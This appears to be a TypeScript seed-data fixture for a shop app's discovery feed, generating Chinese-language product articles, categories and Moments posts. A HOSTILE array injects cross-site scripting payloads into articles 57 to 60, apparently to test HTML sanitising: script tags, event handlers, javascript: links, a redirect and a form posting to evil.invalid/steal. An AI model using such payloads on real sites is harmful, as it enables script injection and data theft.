/** The discovery feed's articles, categories and Moments posts, newest first. */

export interface FeedBlog {
  id: number;
  title: string;
  sub_title: string;
  content: string;
  front_image_key: string;
  public: boolean;
  updated_at: string;
  product_tags: string;
  user_tags: string;
  product_attached: string;
  common_tags: string;
  /** Not sent: the category and the daily-special stock it belongs to. */
  typeId: number;
  stockId?: number;
}

export interface FeedMoment {
  id: number;
  content: string;
  /**
   * JSON text of an array of objects with a `url`, not an array itself; `feedImageNames` parses it
   * back to collect the file names.
   */
  images: string;
  stock_entity_id: number;
  updated_at: string;
  product_tags: string;
  user_tags: string;
  common_tags: string;
}

export interface FeedBlogType {
  id: number;
  name: string;
  tag_name: string;
  category: string;
}

export const FEATURED = '精选栏目';
/** Replaced by the stand-in's own address when an article is sent. */
export const ORIGIN = '{{origin}}';
/**
 * Position matters: the index plus one becomes the type's id, and the first five names are put in
 * the featured category.
 */
const TYPE_NAMES = ['澳洲保健', '母婴好物', '美妆护肤', '健康食品', '生活家居', '品牌故事', '代购干货', '店铺运营'];
/** Catalogue stocks that carry daily-special materials. */
export const DAILY_SPECIAL_STOCK_IDS = [1001, 1002, 1003, 1004];

const HOSTILE: readonly string[] = [
  '<p>安全文字一</p><script>window.__hacked = 1; alert(1)</script><img src="x" onerror="alert(2)">',
  '<p>安全文字二</p><a href="javascript:alert(3)">点我</a><iframe srcdoc="<script>alert(4)</script>"></iframe>',
  '<p>安全文字三</p><base href="http://evil.invalid/"><meta http-equiv="refresh" content="0;url=http://evil.invalid/">',
  '<p>安全文字四</p><form action="http://evil.invalid/steal" method="post"><input name="q" value="1"><button>提交</button></form>' +
    '<div onclick="alert(5)" style="color: red">红色文字</div><p style="background: url(http://evil.invalid/bg.png)">背景</p>',
];

/**
 * Counts back from a fixed noon UTC, so every seeding gives the same times; `time(30)` is 11:30
 * that day. Months are zero-based here, so 11 is December.
 */
const time = (minutesAgo: number) => new Date(Date.UTC(2026, 11, 1, 12, 0) - minutesAgo * 60_000).toISOString();
const tags = '[]';

function stockCard(stockId: number | string): string {
  return `<div class="stock-card"><input class="stock-id" type="hidden" value="${stockId}"></div>`;
}

function articleBody(id: number): string {
  const paragraphs =
    `<h3 class="lead">第${id}篇</h3><p style="text-align: center">澳洲直邮，<b>正品保证</b>。</p>` +
    `<p><img src="${ORIGIN}/images/resources/blog-${id}.jpg" alt="配图"><a href="https://example.com/about">了解更多</a></p>`;
  // Articles 3, 13, 23 and so on up to 53 carry two stock cards; those ending in 6 carry one card
  // and the two poster placeholders.
  if (id % 10 === 3) return paragraphs + stockCard(1001) + stockCard(1003);
  if (id % 10 === 6)
    return paragraphs + stockCard(1004) + '<div class="refer-poster"></div><div class="shop-poster"></div>';
  return paragraphs;
}

/**
 * Builds new arrays on each call, so a caller may change its copy freely. Ids rise while times
 * fall, which keeps both lists newest first without sorting.
 */
export function seedFeed() {
  const types: FeedBlogType[] = TYPE_NAMES.map((name, index) => ({
    id: index + 1,
    name,
    tag_name: `tag-${index + 1}`,
    category: index < 5 ? FEATURED : '普通栏目',
  }));
  const blogs: FeedBlog[] = [];
  for (let id = 1; id <= 60; id++) {
    // Ids 57 to 60 take entries 0 to 3 of `HOSTILE`, so its length, this offset and the loop's end
    // must change together.
    const hostile = id >= 57 ? HOSTILE[id - 57] : undefined;
    // The type wraps round the eight names: article 7 gets type 8 and article 8 gets type 1. Only
    // the first eight articles have a stock, two for each of the four; article 4 gets 1001.
    blogs.push({
      id,
      title: hostile ? `特别文章${id}` : `澳洲好物第${id}期`,
      sub_title: `好物推荐 ${id}`,
      content: hostile ?? articleBody(id),
      front_image_key: `blog-${id}.jpg`,
      // Every seventh article is a draft that the shop's public site does not show.
      public: id % 7 !== 0,
      updated_at: time(id * 30),
      product_tags: tags,
      user_tags: tags,
      product_attached: tags,
      common_tags: tags,
      typeId: (id % TYPE_NAMES.length) + 1,
      stockId: id <= 8 ? DAILY_SPECIAL_STOCK_IDS[id % DAILY_SPECIAL_STOCK_IDS.length] : undefined,
    });
  }
  const moments: FeedMoment[] = [];
  for (let id = 1; id <= 40; id++) {
    // Gives one to nine pictures in turn: post 8 has nine, post 9 has one. Post 40 has none, which
    // covers the empty list.
    const pictures = id === 40 ? 0 : (id % 9) + 1;
    moments.push({
      id,
      content:
        `<p>第${id}条朋友圈<br>澳洲直邮 &amp; 正品</p>` +
        (id % 5 === 0 ? '<p>' + '好物推荐，'.repeat(40) + '</p>' : ''),
      images: JSON.stringify(Array.from({ length: pictures }, (_, index) => ({ url: `moment-${id}-${index}.jpg` }))),
      stock_entity_id: DAILY_SPECIAL_STOCK_IDS[id % DAILY_SPECIAL_STOCK_IDS.length],
      updated_at: time(id * 45),
      product_tags: tags,
      user_tags: tags,
      common_tags: tags,
    });
  }
  return { types, blogs, moments };
}

/** The pictures the feed's articles and posts name, for the image server. */
export function feedImageNames(): string[] {
  // Seeding again is enough because the names depend only on the ids. Front images and body images
  // share names, so the result holds duplicates.
  const { blogs, moments } = seedFeed();
  return [
    ...blogs.map((blog) => blog.front_image_key),
    ...blogs.map((blog) => `blog-${blog.id}.jpg`),
    ...moments.flatMap((moment) => (JSON.parse(moment.images) as { url: string }[]).map((image) => image.url)),
  ];
}
